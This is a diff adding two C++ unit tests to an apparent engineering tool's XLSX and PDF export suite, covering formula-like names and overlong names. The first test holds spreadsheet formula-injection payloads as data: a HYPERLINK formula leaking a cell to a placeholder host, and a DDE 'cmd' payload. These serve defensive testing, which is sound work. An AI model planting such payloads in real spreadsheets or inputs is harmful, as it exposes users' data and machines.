@@ -6,6 +6,7 @@
 // rule's basis, a blocked source's reason, the warning of differing areas, and the gas
 // of the largest Qc/Cm that does not govern.
 #include <QDir>
+#include <QElapsedTimer>
 #include <QFile>
 #include <QFileInfo>
 #include <QPageLayout>
@@ -69,6 +70,8 @@ private Q_SLOTS:
     void report_paints_on_any_paged_device();
     void xlsx_holds_numbers_as_their_shortest_texts_in_two_sheets();
     void rows_without_a_distance_show_no_false_figures();
+    void xlsx_holds_names_that_look_like_formulas_as_strings();
+    void a_name_too_long_to_lay_out_is_cut_and_the_pdf_made_at_once();
     void failed_writes_leave_the_earlier_file_and_no_temporary();
     void a_full_disk_keeps_every_earlier_export_data();
     void a_full_disk_keeps_every_earlier_export();
@@ -287,6 +290,85 @@ void ExportsTest::rows_without_a_distance_show_no_false_figures()
     const QString path = dir.filePath(QStringLiteral("overflow.xlsx"));
     QVERIFY(!WriteProjectXlsx(doc, result, path));
     QCOMPARE(test::CheckProjectXlsx(path, doc), QString());
+}
+
+void ExportsTest::xlsx_holds_names_that_look_like_formulas_as_strings()
+{
+    if (!test::UnzipAvailable())
+        QSKIP("unzip is not here");
+    // Names a spreadsheet would run, in good rows, in a bad row as typed (its number
+    // cells too) and in the project information.
+    const QStringList names{QStringLiteral("=HYPERLINK(\"http://evil.invalid/?\"&A1,\"click\")"),
+                            QStringLiteral("+cmd|' /C calc'!A0"), QStringLiteral("@SUM(1+1)"),
+                            QStringLiteral("-1#车间"), QStringLiteral("=3+3")};
+    ProjectDocument doc = test::SmallProject();
+    doc.rows.clear();
+    doc.info.name = names[2];
+    doc.info.client = names[0];
+    for (const QString& name : names)
+        doc.rows.push_back(test::MakeRow({name, names[1], QStringLiteral("1000"), QStringLiteral("3"),
+                                          QStringLiteral("0.15"), QStringLiteral("有"), QStringLiteral("大于"),
+                                          QString(), QStringLiteral("10")}));
+    doc.rows.push_back(test::MakeRow({QStringLiteral("\t=3+3"), names[3], QStringLiteral("=1+1"),
+                                      QStringLiteral("-1.5"), QStringLiteral("0.15"), QStringLiteral("有"),
+                                      QStringLiteral("大于"), QString(), QStringLiteral("@A1")}));
+    const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
+    QVERIFY(!result.rows.back().Good());
+    QTemporaryDir dir;
+    const QString path = dir.filePath(QStringLiteral("公式.xlsx"));
+    QVERIFY(!WriteProjectXlsx(doc, result, path));
+    QCOMPARE(test::CheckProjectXlsx(path, doc), QString());
+    const QByteArray strings = test::ZipEntry(path, QStringLiteral("xl/sharedStrings.xml"));
+    for (const QString& sheet : {QStringLiteral("sheet1"), QStringLiteral("sheet2")}) {
+        const QByteArray xml = test::ZipEntry(path, QStringLiteral("xl/worksheets/%1.xml").arg(sheet));
+        QVERIFY(!xml.isEmpty());
+        QVERIFY2(!xml.contains("<f>") && !xml.contains("<f "), xml.constData());
+        // Every text is a shared string: no inline string that could hold a formula either.
+        QVERIFY2(!xml.contains("t=\"str\"") && !xml.contains("t=\"inlineStr\""), xml.constData());
+    }
+    // Each name as a string, exactly as written, the bad row's cells as typed.
+    for (const QString& text : names + QStringList{QStringLiteral("=1+1"), QStringLiteral("-1.5"),
+                                                   QStringLiteral("@A1")}) {
+        QString escaped = text;
+        escaped.replace(QLatin1Char('&'), QStringLiteral("&amp;")).replace(QLatin1Char('<'), QStringLiteral("&lt;"));
+        QVERIFY2(strings.contains((QStringLiteral("<t>") + escaped + QStringLiteral("</t>")).toUtf8()),
+                 qPrintable(text));
+    }
+    QVERIFY2(strings.contains("\t=3+3</t>"), strings.constData());
+}
+
+void ExportsTest::a_name_too_long_to_lay_out_is_cut_and_the_pdf_made_at_once()
+{
+    // A source name of 400,000 characters in a bad row (flagged for its length) and in
+    // the source it names, and project information past its bound: laid out whole, the
+    // name alone took some 20 s.
+    ProjectDocument doc = test::SmallProject();
+    const QString name(400000, QChar(u'长'));
+    doc.rows[1][Column::Source] = name;
+    doc.rows[1][Column::Gas] = name;
+    doc.info.name = QString(3 * kMaxInfoLength, QChar(u'名'));
+    doc.info.checked = QString(kMaxInfoLength + 1, QChar(u'核'));
+    const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
+    QVERIFY(!result.rows[1].Good());
+    const ProjectReport report(doc, result);
+    const QString html = report.Html(true);
+    QVERIFY2(html.size() < 200000, qPrintable(QString::number(html.size())));
+    QVERIFY(html.contains(ShownText(name).toHtmlEscaped()));
+    QVERIFY(AnyContains(report.InfoSection().notes, QStringLiteral("项目名称过长（共 6000 个字符，最多 2000 个）")));
+    QVERIFY(AnyContains(report.InfoSection().notes, QStringLiteral("校核过长（共 2001 个字符，最多 2000 个）")));
+    QVERIFY(AnyContains(report.RowSection().notes, QStringLiteral("第 2 行：污染源名称过长（共 400000 个字符，最多 200 个）")));
+
+    QTemporaryDir dir;
+    const QString path = dir.filePath(QStringLiteral("长名称.pdf"));
+    QElapsedTimer clock;
+    clock.start();
+    QVERIFY(!WriteProjectPdf(ProjectReport(doc, result), true, path));
+    const qint64 ms = clock.elapsed();
+    qInfo("the PDF with a name of 400,000 characters took %lld ms", static_cast<long long>(ms));
+    // A generous bound for a slow machine or a sanitizer's build; it takes some 0.2 s.
+    QVERIFY2(ms < 5000, qPrintable(QString::number(ms)));
+    if (test::PdfToolsAvailable())
+        QVERIFY(test::PdfText(path).remove(QRegularExpression(QStringLiteral("\\s"))).contains(QStringLiteral("共400000个字符")));
 }
 
 void ExportsTest::failed_writes_leave_the_earlier_file_and_no_temporary()
